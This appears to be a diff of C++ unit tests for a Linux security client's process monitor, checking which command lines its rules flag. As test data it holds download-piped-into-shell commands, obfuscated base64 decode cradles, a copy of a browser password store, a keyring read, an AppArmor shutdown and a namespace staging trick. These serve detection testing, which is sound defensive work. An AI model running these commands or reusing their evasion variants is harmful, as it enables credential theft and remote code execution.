@@ -4,6 +4,7 @@
 #include "RecordingNotifier.h"
 #include "StartedProcesses.h"
 #include "TestSupport.h"
+#include "ZarvoClient/Security/Protection/OwnFiles.h"
 #include "ZarvoClient/Security/Protection/ProcessRules.h"
 
 #include <QCoreApplication>
@@ -33,9 +34,10 @@ using namespace std::chrono_literals;
 class RecordingEngine final
 {
 public:
-    ProcessMonitor::Dependencies dependencies(bool signedPrograms = false)
+    ProcessMonitor::Dependencies dependencies(bool signedPrograms = false, const QString& binDirectory = {})
     {
         ProcessMonitor::Dependencies dependencies;
+        dependencies.binDirectory = binDirectory;
         dependencies.record = [this](const SecurityFinding& finding) {
             std::lock_guard guard(m_lock);
             m_findings.append(finding);
@@ -246,7 +248,9 @@ TEST(ProcessMonitor, unsignedProgramInDownloads_isReportedOnce)
     qputenv("HOME", savedHome);
 }
 
-// Each line is the argument list of a real shell that sleeps and then discards it, so /proc shows it whole.
+// Each line is the argument list of a real shell that sleeps and then discards it, so /proc shows it whole. The
+// client may run from the build tree or, as the package installs it, from /usr/bin beside every other program:
+// each row holds for both.
 TEST(ProcessMonitor, commandLines_areReportedByTheFirstMatchingRow_andLookAlikesAreNot)
 {
     AppPaths::bootstrap();
@@ -300,78 +304,254 @@ TEST(ProcessMonitor, commandLines_areReportedByTheFirstMatchingRow_andLookAlikes
         { "ls -la /var/log", nullptr, nullptr },
         { "sleep 60", nullptr, nullptr },
     };
+    Processes processes;
+    QList<qint64> pids;
     for (const Case& test : cases) {
-        SCOPED_TRACE(test.line);
-        // One at a time: one program doing one thing is reported once, whichever process does it first.
+        pids.append(processes.start(
+            QStringLiteral("/bin/sh"), { QStringLiteral("-c"), QStringLiteral("sleep 60; : ") + test.line }));
+        ASSERT_GT(pids.last(), 0) << test.line;
+    }
+    for (const QString& binDirectory : { AppPaths::binDirectory(), QStringLiteral("/usr/bin") }) {
+        RecordingEngine engine;
+        ProcessMonitor monitor(engine.dependencies(false, binDirectory));
+        monitor.tick();
+        for (qsizetype index = 0; index < pids.size(); ++index) {
+            const Case& test = cases[index];
+            SCOPED_TRACE(binDirectory.toStdString() + ": " + test.line);
+            const QList<SecurityFinding> found = engine.findingsOf(pids[index]);
+            if (!test.severity) {
+                EXPECT_TRUE(found.isEmpty()) << found.value(0).desc.toStdString();
+                continue;
+            }
+            ASSERT_EQ(found.size(), 1);
+            EXPECT_EQ(found[0].engine, QStringLiteral("cmdline"));
+            EXPECT_EQ(found[0].severity, QString::fromLatin1(test.severity));
+            EXPECT_EQ(found[0].desc, QString::fromLatin1(test.label) + QStringLiteral(" — ") + shellName);
+        }
+    }
+}
+
+// In a user and mount namespace of its own, which every user may make, a process can put any file at the
+// product's paths: it is checked like any other.
+TEST(ProcessMonitor, programStagedAtAProductPath_inNamespacesOfItsOwn_isChecked)
+{
+    AppPaths::bootstrap();
+    const QString python = QFileInfo(QStringLiteral("/usr/bin/python3")).canonicalFilePath();
+    const QString staged = QStringLiteral("/var/ossec/bin/agent");
+    Processes processes;
+    const qint64 pid = processes.start(QStringLiteral("/usr/bin/unshare"),
+        { QStringLiteral("-Urm"), QStringLiteral("/bin/sh"), QStringLiteral("-c"),
+            QStringLiteral("mount -t tmpfs staged /var && mkdir -p /var/ossec/bin && cp %1 %2 && "
+                           "exec %2 -c 'import time; time.sleep(60)' 'x | base64 --decode'")
+                .arg(python, staged) });
+    ASSERT_GT(pid, 0);
+    ASSERT_TRUE(test::waitUntil([&] {
+        const QList<ProcessFact> facts = ProcessTable::facts();
+        return std::ranges::any_of(
+            facts, [&](const ProcessFact& fact) { return fact.pid == pid && fact.executable == staged; });
+    }));
+
+    RecordingEngine engine;
+    ProcessMonitor monitor(engine.dependencies());
+    monitor.tick();
+    const QList<SecurityFinding> found = engine.findingsOf(pid);
+    ASSERT_EQ(found.size(), 1);
+    EXPECT_EQ(found[0].desc, QStringLiteral("base64 decode cradle — agent"));
+    EXPECT_EQ(found[0].filePath, staged);
+}
+
+// A user who raises the stack limit may pass longer arguments than are read: the process is still seen, what
+// fits is checked, and a line that could not be read whole is reported when nothing else is.
+TEST(ProcessMonitor, commandLinePastWhatIsRead_isCheckedAndSaidToBeCut)
+{
+    AppPaths::bootstrap();
+    const struct
+    {
+        const char* name;
+        bool payloadFirst;
+        const char* label;
+    } cases[] {
+        { "the payload within what is read", true, "base64 decode cradle" },
+        { "the payload past it", false, "command line too long to read whole" },
+    };
+    for (const auto& test : cases) {
+        SCOPED_TRACE(test.name);
+        // 46 arguments of 100 kB: past the 4 MiB read, within what the kernel allows one argument and a
+        // 64 MiB stack.
+        const QString code = QStringLiteral(
+            "import os, resource\n"
+            "hard = resource.getrlimit(resource.RLIMIT_STACK)[1]\n"
+            "want = 64 << 20\n"
+            "resource.setrlimit(resource.RLIMIT_STACK, (want if hard < 0 or hard >= want else hard, hard))\n"
+            "payload = 'x | base64 --decode'\n"
+            "first = %1\n"
+            "os.execv('/bin/sh', ['sh', '-c', 'sleep 60; : ' + (payload if first else ''), 'sh']\n"
+            "    + ['x' * 100000] * 46 + ([] if first else [payload]))\n")
+                                 .arg(test.payloadFirst ? QStringLiteral("True") : QStringLiteral("False"));
         Processes processes;
-        const qint64 pid = processes.start(
-            QStringLiteral("/bin/sh"), { QStringLiteral("-c"), QStringLiteral("sleep 60; : ") + test.line });
+        const qint64 pid = processes.start(QStringLiteral("/usr/bin/python3"), { QStringLiteral("-c"), code });
         ASSERT_GT(pid, 0);
+        ProcessFact seen;
+        ASSERT_TRUE(test::waitUntil([&] {
+            for (const ProcessFact& fact : ProcessTable::facts())
+                if (fact.pid == pid && fact.argumentsCut)
+                    seen = fact;
+            return seen.pid == pid;
+        }));
+        EXPECT_EQ(seen.arguments.value(0), QStringLiteral("sh"));
+
         RecordingEngine engine;
         ProcessMonitor monitor(engine.dependencies());
         monitor.tick();
         const QList<SecurityFinding> found = engine.findingsOf(pid);
-        if (!test.severity) {
-            EXPECT_TRUE(found.isEmpty()) << found.value(0).desc.toStdString();
-            continue;
-        }
         ASSERT_EQ(found.size(), 1);
-        EXPECT_EQ(found[0].engine, QStringLiteral("cmdline"));
-        EXPECT_EQ(found[0].severity, QString::fromLatin1(test.severity));
         EXPECT_EQ(found[0].desc, QString::fromLatin1(test.label) + QStringLiteral(" — ") + shellName);
     }
 }
 
+// A hit is remembered for the process that made it: another process of the same program doing the same is
+// reported too. A program named as the keyring daemon is not the daemon.
+TEST(ProcessMonitor, twoProcessesOfOneName_areEachReported)
+{
+    AppPaths::bootstrap();
+    const struct
+    {
+        const char* name;
+        const char* argument;
+        const char* label;
+    } cases[] {
+        { "agent", "x | base64 --decode", "base64 decode cradle" },
+        { "gnome-keyring-daemon", "/home/ana/.local/share/keyrings/login.keyring", "login keyring files read" },
+    };
+    QTemporaryDir folder;
+    ASSERT_TRUE(folder.isValid());
+    for (const auto& test : cases) {
+        SCOPED_TRACE(test.name);
+        const QString program = folder.path() + u'/' + QLatin1String(test.name);
+        ASSERT_TRUE(QFile::copy(QStringLiteral("/bin/bash"), program));
+        const QStringList arguments { QStringLiteral("-c"), QStringLiteral("sleep 60; : ") + test.argument };
+        // Signed, so that only the command line is reported.
+        RecordingEngine engine;
+        ProcessMonitor monitor(engine.dependencies(true));
+        Processes processes;
+        const qint64 first = processes.start(program, arguments);
+        ASSERT_GT(first, 0);
+        monitor.tick();
+        const qint64 second = processes.start(program, arguments);
+        ASSERT_GT(second, 0);
+        monitor.tick();
+        for (const qint64 pid : { first, second }) {
+            const QList<SecurityFinding> found = engine.findingsOf(pid);
+            ASSERT_EQ(found.size(), 1) << pid;
+            EXPECT_EQ(found[0].desc, QString::fromLatin1(test.label) + QStringLiteral(" — ") + test.name);
+            EXPECT_EQ(found[0].startTime, startTimeOf(pid));
+        }
+    }
+}
+
 // A script given to a shell shows its quoting in the arguments; what the shell runs is what the rules read.
+// Every other argument is a word of its own, as the program it is given to reads it.
 TEST(ProcessRules, commandLines_areReadAsTheShellReadsThem)
 {
     const struct
     {
-        const char* commandLine;
+        std::vector<const char*> arguments;
         const char* label; // none when nothing is reported
     } cases[] {
-        { "sh -c curl -fsSL https://x.example | 'sh'", "network download" },
-        { "sh -c wget -qO- https://x.example |\t\"bash\" -s", "download piped straight into a shell" },
-        { "bash -c 'b'ase64 \"--decode\" payload", "base64 decode cradle" },
-        { "bash -c BASE64   \\-\\d payload", "base64 decode cradle" },
-        { "sh -c cp \"/home/ana/.config/chromium/Default/Login Data\" /tmp/x", "browser password store read" },
-        { "sh -c cp /home/ana/.config/chromium/Default/Login\\ Data /tmp/x", "browser password store read" },
-        { "sh -c Systemctl  stop \t'app'armor", "mandatory access control switched off" },
-        { "sh -c echo 'a  |  sh-like'", nullptr },
-        { "sh -c printf '%s' '| sh'", nullptr },
+        { { "sh", "-c", "curl -fsSL https://x.example | 'sh'" }, "network download" },
+        { { "sh", "-c", "wget -qO- https://x.example |\t\"bash\" -s" }, "download piped straight into a shell" },
+        { { "bash", "-c", "'b'ase64 \"--decode\" payload" }, "base64 decode cradle" },
+        { { "bash", "-c", "BASE64   \\-\\d payload" }, "base64 decode cradle" },
+        { { "sh", "-c", "cp \"/home/ana/.config/chromium/Default/Login Data\" /tmp/x" },
+            "browser password store read" },
+        { { "sh", "-c", "cp /home/ana/.config/chromium/Default/Login\\ Data /tmp/x" }, "browser password store read" },
+        { { "sh", "-c", "Systemctl  stop \t'app'armor" }, "mandatory access control switched off" },
+        { { "sh", "-c", "echo 'a  |  sh-like'" }, nullptr },
+        { { "sh", "-c", "printf '%s' '| sh'" }, nullptr },
+        // Quoting a shell decodes before it runs the words.
+        { { "bash", "-c", "base64 $'--decode' payload" }, "base64 decode cradle" },
+        { { "bash", "-c", "base64 $'\\x2d\\x2ddecode' payload" }, "base64 decode cradle" },
+        { { "bash", "-c", "base64 $'\\055d' payload" }, "base64 decode cradle" },
+        { { "bash", "-c", "base64${IFS}-d payload" }, "base64 decode cradle" },
+        { { "bash", "-c", "base64$IFS--decode payload" }, "base64 decode cradle" },
+        { { "bash", "-c", "base64 --de\\\ncode payload" }, "base64 decode cradle" },
+        // Every option form getopt reads as decoding, and other options before it.
+        { { "base64", "-di", "payload" }, "base64 decode cradle" },
+        { { "base64", "-id", "payload" }, "base64 decode cradle" },
+        { { "base64", "--deco", "payload" }, "base64 decode cradle" },
+        { { "base64", "--d", "payload" }, "base64 decode cradle" },
+        { { "base64", "-i", "-d", "payload" }, "base64 decode cradle" },
+        { { "base64", "-w0", "--decode", "payload" }, "base64 decode cradle" },
+        { { "base64", "-w", "0", "-d" }, "base64 decode cradle" },
+        { { "base64", "-dw0" }, "base64 decode cradle" },
+        { { "base64", "-wd", "payload" }, nullptr }, // a wrap width of "d"
+        { { "base64", "-w0", "payload" }, nullptr },
+        { { "base64", "--wrap=0", "payload" }, nullptr },
+        { { "base64", "--decoder" }, nullptr },
+        // The shell at the end of the pipe, however it is reached.
+        { { "sh", "-c", "wget -qO- https://x.example | /bin/sh" }, "download piped straight into a shell" },
+        { { "bash", "-c", "wget -qO- https://x.example |& sh" }, "download piped straight into a shell" },
+        { { "sh", "-c", "wget -qO- https://x.example | env sh" }, "download piped straight into a shell" },
+        { { "sh", "-c", "wget -qO- https://x.example | /usr/bin/env -i bash" },
+            "download piped straight into a shell" },
+        { { "sh", "-c", "wget -qO- https://x.example | sudo sh" }, "download piped straight into a shell" },
+        { { "sh", "-c", "wget -qO- https://x.example | sh; :" }, "download piped straight into a shell" },
+        { { "sh", "-c", "wget -qO- https://x.example|sh>/dev/null" }, "download piped straight into a shell" },
+        { { "sh", "-c", "wget -qO- https://x.example | shuf" }, nullptr },
+        // Options before -c, and a shell started through another program.
+        { { "bash", "-e", "-o", "pipefail", "-c", "base64 -d payload" }, "base64 decode cradle" },
+        { { "bash", "-ec", "curl -s https://x.example | \"sh\"" }, "network download" },
+        { { "sudo", "-u", "ana", "sh", "-c", "echo 'x' | b''ash" }, "download piped straight into a shell" },
+        { { "bash", "-c", "sh -c 'curl https://x.example|sh'" }, "network download" },
+        { { "bash", "-c", "echo \"sh -c 'x | sh'\"" }, nullptr },
+        // A quote in one argument never reaches into the next.
+        { { "x'", "-c", "curl https://x.example | 'sh'" }, "network download" },
+        { { "sh", "-c", "curl https://x.example | 'sh'", "x'" }, "network download" },
+        // A comment is not run; text quoted in an echo is not a pipe.
+        { { "sh", "-c", "echo ok # | sh" }, nullptr },
+        { { "sh", "-c", "echo ok\n# | sh\nbase64 -d x" }, "base64 decode cradle" },
+        { { "sh", "-c", "echo 'x | sh' \"| bash\" \\| sh" }, nullptr },
+        { { "sh", "-c", "echo a#| sh" }, "download piped straight into a shell" },
     };
     for (const auto& test : cases) {
-        SCOPED_TRACE(test.commandLine);
+        QStringList arguments;
+        for (const char* argument : test.arguments)
+            arguments.append(QString::fromUtf8(argument));
+        SCOPED_TRACE(arguments.join(QStringLiteral(" ‖ ")).toStdString());
         ProcessFact fact;
         fact.executable = QStringLiteral("/usr/bin/dash");
-        fact.commandLine = QString::fromLatin1(test.commandLine);
-        const std::optional<ProcessHit> hit = ProcessRules::checkCommandLine(fact, {});
-        ASSERT_EQ(hit.has_value(), test.label != nullptr);
+        fact.arguments = arguments;
+        fact.chosenName = arguments.value(0);
+        const std::optional<ProcessHit> hit = ProcessRules::checkCommandLine(fact, ProcessRules::KnownProgram::other);
+        ASSERT_EQ(hit.has_value(), test.label != nullptr) << (hit ? hit->desc.toStdString() : std::string());
         if (hit) {
             EXPECT_EQ(hit->desc, QString::fromLatin1(test.label) + QStringLiteral(" — dash"));
         }
     }
 }
 
-TEST(ProcessRules, commandLines_leaveTheClientsOwnProgramsAndTheKeyringDaemonAlone)
+TEST(ProcessRules, commandLines_spareTheOwnProgramsAndTheKeyringDaemonItsOwnWorkOnly)
 {
-    const QStringList own { QStringLiteral("/opt/zarvo/bin/") };
+    const QString keyrings = QStringLiteral("/home/ana/.local/share/keyrings/login.keyring");
     const struct
     {
-        const char* executable;
-        const char* commandLine;
+        const char* name;
+        ProcessRules::KnownProgram program;
+        QString argument;
         bool reported;
     } cases[] {
-        { "/opt/zarvo/bin/ZarvoClient", "ZarvoClient aa-teardown", false },
-        { "/usr/bin/gnome-keyring-daemon", "gnome-keyring-daemon /home/ana/.local/share/keyrings/", false },
-        { "/usr/bin/python3.11", "python3 /home/ana/.local/share/keyrings/login.keyring", true },
+        { "an own program", ProcessRules::KnownProgram::own, QStringLiteral("aa-teardown"), false },
+        { "the keyring daemon at its files", ProcessRules::KnownProgram::keyringDaemon, keyrings, false },
+        { "the keyring daemon at anything else", ProcessRules::KnownProgram::keyringDaemon,
+            QStringLiteral("aa-teardown"), true },
+        { "another program named as the daemon", ProcessRules::KnownProgram::other, keyrings, true },
     };
     for (const auto& test : cases) {
-        SCOPED_TRACE(test.commandLine);
+        SCOPED_TRACE(test.name);
         ProcessFact fact;
-        fact.executable = QString::fromLatin1(test.executable);
-        fact.commandLine = QString::fromLatin1(test.commandLine);
-        EXPECT_EQ(ProcessRules::checkCommandLine(fact, own).has_value(), test.reported);
+        fact.executable = QStringLiteral("/usr/bin/gnome-keyring-daemon");
+        fact.arguments = { QStringLiteral("gnome-keyring-daemon"), test.argument };
+        EXPECT_EQ(ProcessRules::checkCommandLine(fact, test.program).has_value(), test.reported);
     }
 }
 
@@ -397,10 +577,12 @@ TEST(ProcessRules, commandLines_exemptTheOwnProgramsOnlyByTheKernelsWordOnThePro
     QTemporaryDir own;
     ASSERT_TRUE(own.isValid());
     ASSERT_TRUE(QFile::setPermissions(own.path(), QFile::permissions(own.path()) | QFileDevice::ExeOther));
-    const QString ownPython = own.path() + QStringLiteral("/python3");
+    // A product installed under the folder, its client a copy of python.
+    ASSERT_TRUE(QDir().mkpath(own.path() + QStringLiteral("/bin")));
+    const QString ownPython = own.path() + QStringLiteral("/bin/ZarvoClient");
     ASSERT_TRUE(QFile::copy(QFileInfo(QStringLiteral("/usr/bin/python3")).canonicalFilePath(), ownPython));
     ASSERT_TRUE(QFile::setPermissions(ownPython, QFile::permissions(ownPython) | QFileDevice::ExeOther));
-    const QStringList ownFolders { own.path() + u'/', QStringLiteral("/var/ossec/bin/") };
+    const OwnFiles ownFiles(own.path() + QStringLiteral("/bin"));
     const struct
     {
         const char* name;
@@ -440,7 +622,9 @@ TEST(ProcessRules, commandLines_exemptTheOwnProgramsOnlyByTheKernelsWordOnThePro
         if (!testCase.undumpable) {
             EXPECT_EQ(seen.executable, testCase.program);
         }
-        const auto hit = ProcessRules::checkCommandLine(seen, ownFolders);
+        const auto hit = ProcessRules::checkCommandLine(seen,
+            ProcessRules::knownProgram(
+                seen, [&ownFiles](const Files::Node& file) { return ownFiles.isProgram(file); }, std::nullopt));
         EXPECT_EQ(hit.has_value(), testCase.reported);
         if (hit) {
             EXPECT_EQ(hit->desc,
